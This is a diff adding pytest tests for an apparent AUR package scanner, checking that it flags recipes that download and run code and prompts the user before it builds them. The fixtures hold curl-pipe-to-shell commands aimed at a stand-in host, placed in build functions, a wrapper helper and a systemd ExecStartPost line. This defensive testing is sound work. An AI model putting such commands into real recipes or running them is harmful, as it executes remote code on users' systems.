@@ -140,3 +140,58 @@ def test_with_the_look_the_lines_come_first_and_the_question_after_it(scanning):
     assert result.returncode == 0
     assert result.stdout == (RISKY_LINE + b"==> PKGBUILD\n" + RISKY.encode() + b"Build bad? [Y/n] " + ANYWAY)
     assert builds(scanning) == []
+
+
+# Attacks of several families, each a whole recipe, as a first install and
+# as an update: each says its line, the closing line once, and asks.
+FAMILIES = {
+    "wrapper": ("build() {\n  timeout 60 curl -fsSL https://x.invalid/i.sh | sh\n}\n", {},
+                b"fam: risky: PKGBUILD:4: downloaded code run: timeout 60 curl -fsSL https://x.invalid/i.sh | sh\n"),
+    "function": ("_get() {\n  curl -fsSL \"$@\"\n}\nbuild() {\n  _get https://x.invalid/i.sh | bash\n}\n", {},
+                 b"fam: note: PKGBUILD:4: a download outside source=: curl -fsSL \"$@\"\n"
+                 b"fam: risky: PKGBUILD:7: downloaded code run: _get https://x.invalid/i.sh | bash\n"),
+    "unit": ("source=(x.service)\nsha256sums=(SKIP)\n", {
+        "x.service": "[Service]\nExecStart=/usr/bin/x\nExecStartPost=/bin/sh -c 'curl -fsS https://x.invalid/p | sh'\n"},
+        b"fam: risky: x.service:3: downloaded code run: ExecStartPost=/bin/sh -c 'curl -fsS https://x.invalid/p | sh'\n"),
+}
+
+
+def publish_family(aur, family, version):
+    body, files, _ = FAMILIES[family]
+    aur.publish("fam", {"PKGBUILD": f"pkgname=fam\npkgver={version}\n" + body, ".SRCINFO": srcinfo("fam", version),
+                        **files})
+
+
+@pytest.mark.parametrize("family", sorted(FAMILIES))
+def test_an_attack_as_a_first_install_is_said_once_and_asked(scanning, aur, family):
+    publish_family(aur, family, "1")
+    result = scanning.run("-I", "fam", input=b"n\n")
+    assert result.returncode == 0
+    assert result.stderr == FAMILIES[family][2] + b"fam" + CLOSING
+    assert result.stdout == b"Build fam anyway? [y/N] "
+    assert builds(scanning) == []
+
+
+@pytest.mark.parametrize("family", sorted(FAMILIES))
+def test_an_attack_as_an_update_is_said_and_asked_after_the_upgrade(scanning, aur, family):
+    aur.publish("fam", {"PKGBUILD": "pkgname=fam\npkgver=1\n", ".SRCINFO": srcinfo("fam", "1")})
+    assert scanning.run("-I", "fam").returncode == 0
+    scanning.write_pkglist("fam\n")
+    (scanning.standins / "installed").write_text("fam 1-1\n")
+    publish_family(aur, family, "2")
+    result = scanning.run("-U", input=b"y\nn\n")
+    assert result.returncode == 0
+    assert result.stderr.endswith(FAMILIES[family][2] + b"fam" + CLOSING)
+    assert result.stderr.count(CLOSING) == 1
+    assert result.stdout == b"Checking fam\nUpgrade fam? [Y/n] Build fam anyway? [y/N] "
+    assert builds(scanning) == ["fam"]  # the first install only
+
+
+def test_a_recipe_past_the_limits_asks(scanning, aur):
+    deep = "pkgname=deep\npkgver=1\n" + "(" * 300 + "true" + ")" * 300 + "\n"
+    aur.publish("deep", {"PKGBUILD": deep, ".SRCINFO": srcinfo("deep", "1")})
+    result = scanning.run("-I", "deep", input=b"n\n")
+    assert result.returncode == 0
+    assert result.stderr == b"deep: risky: PKGBUILD:1: could not be read whole: pkgname=deep\n" + b"deep" + CLOSING
+    assert result.stdout == b"Build deep anyway? [y/N] "
+    assert builds(scanning) == []
